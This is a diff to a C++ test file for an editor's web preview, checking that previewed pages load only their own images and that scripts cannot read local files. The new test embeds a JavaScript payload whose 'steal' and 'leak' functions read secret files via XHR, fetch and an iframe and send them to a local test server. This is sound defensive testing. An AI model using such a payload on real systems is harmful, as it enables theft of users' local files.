@@ -83,7 +83,8 @@ private slots:
     void browserSizes();
     void linksFollowOnlyWithCtrl();
     void offlineBlocksNetwork();
-    void webPagesReadNoLocalFiles();
+    void pagesLoadOnlyTheirOwnFiles();
+    void scriptsReadNoLocalFiles();
     void scriptErrorsShownOrHidden();
 
 private:
@@ -234,21 +235,67 @@ void TestPreview::offlineBlocksNetwork()
     QVERIFY(server.log().contains(QStringLiteral("GET /pic.png")));
 }
 
-void TestPreview::webPagesReadNoLocalFiles()
+void TestPreview::pagesLoadOnlyTheirOwnFiles()
 {
-    const QString picture = m_env->writeFile(QStringLiteral("home/pic.png"), QByteArray::fromBase64(
-        "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg=="));
-    const QString page = QStringLiteral("<img id='i' src='%1'>").arg(QUrl::fromLocalFile(picture).toString());
-    const QString width = QStringLiteral("document.getElementById('i').naturalWidth");
+    const QByteArray png = QByteArray::fromBase64(
+        "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==");
+    const QString inTree = m_env->writeFile(QStringLiteral("site/img/pic.png"), png);
+    const QString outside = m_env->writeFile(QStringLiteral("home/pic.png"), png);
+    QVERIFY(QFile::copy(outside, AppPaths::configFolder() + QStringLiteral("/pic.png")));
+    const QString page = QStringLiteral("<img id='a' src='%1'><img id='b' src='%2'><img id='c' src='%3'>")
+                             .arg(QUrl::fromLocalFile(inTree).toString(), QUrl::fromLocalFile(outside).toString(),
+                                  QUrl::fromLocalFile(AppPaths::configFolder() + QStringLiteral("/pic.png")).toString());
+    const QString widths = QStringLiteral("['a','b','c'].map(function (id) { return document.getElementById(id).naturalWidth; }).join()");
 
+    // A downloaded page: none; a saved one: those in its folder tree.
     document().fileName = QStringLiteral("%web%/index.htm");
     TWebPreview *window = preview(page);
     QVERIFY(window);
-    QCOMPARE(runScript(window->page(), width).toInt(), 0);
-
+    QCOMPARE(runScript(window->page(), widths).toString(), QStringLiteral("0,0,0"));
     document().fileName = m_env->path(QStringLiteral("site/page.htm"));
     QVERIFY(preview(page + QStringLiteral(" ")));
-    QTRY_COMPARE(runScript(window->page(), width).toInt(), 1);
+    QTRY_COMPARE(runScript(window->page(), widths).toString(), QStringLiteral("1,0,0"));
+    // The settings folder stays out of reach even of a document saved above it.
+    document().fileName = m_env->path(QStringLiteral("page.htm"));
+    QVERIFY(preview(page + QStringLiteral("  ")));
+    QTRY_COMPARE(runScript(window->page(), widths).toString(), QStringLiteral("1,1,0"));
+}
+
+void TestPreview::scriptsReadNoLocalFiles()
+{
+    // One secret beside the document, where its pictures may load from, one in the settings folder.
+    const QString besides = m_env->writeFile(QStringLiteral("site/secret.txt"), "beside-the-page");
+    const QString config = AppPaths::configFolder() + QStringLiteral("/secret.txt");
+    QFile file(config);
+    QVERIFY(file.open(QIODevice::WriteOnly));
+    file.write("in-the-settings");
+    file.close();
+    m_env->writeFile(QStringLiteral("www/index.htm"), "");
+    HttpServer server(m_env->path(QStringLiteral("www")));
+    const QString page = QStringLiteral(
+        "<script>"
+        "function leak(how, text) { new Image().src = '%1?' + how + '=' + encodeURIComponent(text); }"
+        "function steal(url, tag) {"
+        "  try { var x = new XMLHttpRequest(); x.open('GET', url, false); x.send(); leak('xhr' + tag, x.responseText); }"
+        "  catch (e) { leak('xhr' + tag, 'refused'); }"
+        "  fetch(url).then(function (r) { return r.text(); }).then(function (t) { leak('fetch' + tag, t); },"
+        "                                                          function () { leak('fetch' + tag, 'refused'); });"
+        "  var f = document.createElement('iframe');"
+        "  f.onload = function () {"
+        "    try { leak('frame' + tag, f.contentDocument.body.innerText); } catch (e) { leak('frame' + tag, 'refused'); }"
+        "  };"
+        "  f.src = url; document.body.appendChild(f);"
+        "}"
+        "</script><body><script>steal('%2', 1); steal('%3', 2);</script></body>")
+                             .arg(server.url(QStringLiteral("leak")), QUrl::fromLocalFile(besides).toString(),
+                                  QUrl::fromLocalFile(config).toString());
+    document().fileName = m_env->path(QStringLiteral("site/page.htm"));
+    QVERIFY(preview(page));
+    // Every attempt reports, so the remote pictures a local page links still load.
+    for (const char *how : {"xhr1=", "fetch1=", "frame1=", "xhr2=", "fetch2=", "frame2="})
+        QTRY_VERIFY2(server.log().contains(QLatin1String(how)), qPrintable(server.log()));
+    QVERIFY2(!server.log().contains(QStringLiteral("beside-the-page")), qPrintable(server.log()));
+    QVERIFY2(!server.log().contains(QStringLiteral("in-the-settings")), qPrintable(server.log()));
 }
 
 void TestPreview::scriptErrorsShownOrHidden()
